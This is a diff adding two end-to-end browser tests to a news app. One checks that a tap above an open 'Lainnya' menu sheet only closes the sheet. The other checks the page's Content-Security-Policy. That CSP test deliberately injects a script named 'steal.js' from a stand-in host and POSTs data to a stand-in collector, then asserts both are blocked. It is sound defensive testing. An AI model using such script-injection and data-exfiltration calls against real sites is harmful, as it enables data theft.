@@ -45,3 +45,124 @@ test('the news tab pages on when every page takes 600 ms, asking each page once'
     await app.close();
   }
 });
+
+test('a tap above the open "Lainnya" sheet only closes it: the article under the tap stays closed', async () => {
+  const app = await startAppSession();
+  try {
+    await seedSignedIn(app, 'ayu.lestari@velmora.co.id');
+    await app.open();
+    const { page } = app;
+    const headline = page.getByTestId('headline-card');
+    await headline.waitFor({ state: 'visible', timeout: 20_000 });
+    const box = await headline.boundingBox();
+    assert.ok(box);
+    const more = page.getByRole('button', { name: 'Lainnya' });
+    const isOpen = () => more.getAttribute('aria-expanded');
+
+    for (const tap of [
+      () => page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 3),
+      () => page.mouse.click(box.x + box.width / 2, box.y + box.height / 3),
+    ]) {
+      await more.click();
+      await page.waitForFunction(
+        () => document.querySelector('[aria-label="Lainnya"]')?.getAttribute('aria-expanded') === 'true',
+      );
+      const sheet = await page.getByTestId('more-sheet-layer').boundingBox();
+      assert.ok(sheet && sheet.y > box.y + box.height / 3, 'the tap point lies above the sheet');
+      await tap();
+      await page.waitForFunction(
+        () => document.querySelector('[aria-label="Lainnya"]')?.getAttribute('aria-expanded') === 'false',
+      );
+      await page.waitForTimeout(600);
+      assert.equal(await page.getByTestId('screen-DetailNews').count(), 0, 'the article must not open');
+      assert.equal(await isOpen(), 'false');
+    }
+    // With the sheet closed, the same tap opens the article as usual.
+    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 3);
+    await page.getByTestId('screen-DetailNews').waitFor({ state: 'visible', timeout: 10_000 });
+    assert.deepEqual(app.problems.pageErrors, []);
+  } finally {
+    await app.close();
+  }
+});
+
+test('the page declares a Content-Security-Policy and nothing the app does violates it', async () => {
+  const app = await startAppSession();
+  try {
+    const { page, context } = app;
+    await context.addInitScript(() => {
+      const seen: string[] = [];
+      (window as unknown as { __cspViolations: string[] }).__cspViolations = seen;
+      document.addEventListener('securitypolicyviolation', (event) =>
+        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
+      );
+    });
+    const violations = () => page.evaluate(() => (window as unknown as { __cspViolations: string[] }).__cspViolations);
+    await seedSignedIn(app, 'ayu.lestari@velmora.co.id');
+    await app.open();
+
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    assert.ok(policy, 'the page has a policy');
+    const directive = (name: string) =>
+      policy
+        .split(';')
+        .map((part) => part.trim().split(/\s+/))
+        .find(([first]) => first === name)
+        ?.slice(1);
+    assert.deepEqual(directive('script-src'), ["'self'"]);
+    assert.ok(directive('connect-src')?.includes('http://127.0.0.1:4010'));
+    assert.ok(!directive('connect-src')?.includes('*'));
+
+    // Home with pictures, an article, the health news in their frame, and the DA Zurero menu.
+    await page.getByTestId('headline-card').waitFor({ state: 'visible', timeout: 20_000 });
+    await page.getByTestId('headline-card').click();
+    await page.getByTestId('news-body-picture').first().waitFor({ timeout: 10_000 });
+    await page.getByTestId('news-back').click();
+    await page.getByText('Vitora', { exact: true }).first().click();
+    await page
+      .getByTestId(/^vitora-card-/)
+      .first()
+      .click();
+    await page.frameLocator('iframe').getByRole('heading').first().waitFor({ timeout: 10_000 });
+    await page.getByTestId('screen-VitoraWebView').getByRole('button').first().click();
+    await page.getByText('Beranda', { exact: true }).first().click();
+    const more = page.getByRole('button', { name: 'Lainnya' });
+    await more.click();
+    await page.getByRole('button', { name: 'DA Zurero' }).click();
+    await page.getByTestId('screen-MenuList').getByRole('button', { name: 'Advance', exact: true }).waitFor({
+      timeout: 15_000,
+    });
+    assert.deepEqual(await violations(), []);
+
+    // What the policy is for: a script or a call to any other site is refused.
+    const refused = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.src = 'https://scripts.example.invalid/steal.js';
+      document.head.appendChild(script);
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__inlineRan = true';
+      document.head.appendChild(inline);
+      let called = true;
+      try {
+        await fetch('https://collector.example.invalid/', { method: 'POST', body: 'x' });
+      } catch {
+        called = false;
+      }
+      await new Promise((resolve) => setTimeout(resolve, 300));
+      return { called, inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
+    });
+    assert.deepEqual(refused, { called: false, inlineRan: false });
+    const blocked = await violations();
+    assert.ok(
+      blocked.some((entry) => entry.startsWith('script-src-elem https://scripts.example.invalid')),
+      String(blocked),
+    );
+    assert.ok(
+      blocked.some((entry) => entry.startsWith('connect-src https://collector.example.invalid')),
+      String(blocked),
+    );
+    assert.deepEqual(app.problems.pageErrors, []);
+  } finally {
+    await app.close();
+  }
+});
